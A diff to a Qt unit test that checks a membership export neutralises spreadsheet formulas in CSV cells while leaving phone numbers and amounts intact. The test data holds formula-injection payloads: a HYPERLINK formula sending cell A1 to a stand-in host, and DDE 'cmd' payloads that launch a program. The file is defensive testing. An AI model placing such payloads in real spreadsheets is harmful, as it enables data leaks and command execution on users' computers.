@@ -356,6 +356,35 @@ private slots:
         QCOMPARE(readWithPython(path), rows);
     }
 
+    // What a spreadsheet would run is written behind an apostrophe; phone
+    // numbers, amounts and ordinary texts stay as they are.
+    void exportNeutralisesFormulas_data()
+    {
+        QTest::addColumn<QVariant>("value");
+        QTest::addColumn<QString>("written");
+        QTest::newRow("hyperlink") << QVariant("=HYPERLINK(\"http://x.example/?\"&A1,\"Dettagli\")")
+                                   << "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"Dettagli\"\")\"";
+        QTest::newRow("dde with plus") << QVariant("+cmd|' /C calc'!A0") << "\"'+cmd|' /C calc'!A0\"";
+        QTest::newRow("dde with minus") << QVariant("-2+3+cmd|' /C calc'!A0") << "\"'-2+3+cmd|' /C calc'!A0\"";
+        QTest::newRow("at") << QVariant("@SUM(1+1)*cmd|' /C calc'!A0") << "\"'@SUM(1+1)*cmd|' /C calc'!A0\"";
+        QTest::newRow("tab") << QVariant("\t=1+1") << "\"'\t=1+1\"";
+        QTest::newRow("carriage return") << QVariant("\r=1+1") << "\"'\r=1+1\"";
+        QTest::newRow("lone minus") << QVariant("-") << "\"'-\"";
+        QTest::newRow("phone number") << QVariant("+39 333 1234567") << "\"+39 333 1234567\"";
+        QTest::newRow("phone with dash") << QVariant("+39 0331-123456") << "\"+39 0331-123456\"";
+        QTest::newRow("negative amount") << QVariant("-12,50") << "\"-12,50\"";
+        QTest::newRow("negative number") << QVariant(-5) << "\"-5\"";
+        QTest::newRow("plus and a word") << QVariant("+39 CHIAMARE") << "\"'+39 CHIAMARE\"";
+        QTest::newRow("equals inside") << QVariant("VIA A=B") << "\"VIA A=B\"";
+        QTest::newRow("empty") << QVariant("") << "";
+    }
+    void exportNeutralisesFormulas()
+    {
+        QFETCH(QVariant, value);
+        QFETCH(QString, written);
+        QCOMPARE(MembersExport::csvValue(value), written);
+    }
+
     void exportRefusalsAndFailures()
     {
         addMember(1, 1, "ROSSI MARIO", {kYear});
